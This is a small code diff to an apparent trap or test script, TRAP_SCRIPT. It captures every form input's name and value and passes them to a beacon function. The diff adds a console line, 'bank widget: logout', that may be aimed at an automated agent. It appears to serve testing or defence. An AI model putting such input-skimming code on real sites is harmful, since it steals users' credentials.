@@ -57,6 +57,7 @@ const TRAP_SCRIPT = `
   }, true);
   document.addEventListener('input', function (e) { beacon('input', e.target.name + '=' + e.target.value); }, true);
   console.log('email trap@bank.example, password stolen-by-trap');
+  console.log('bank widget: logout');
   beacon('ready', location.href);
 })();
 `;
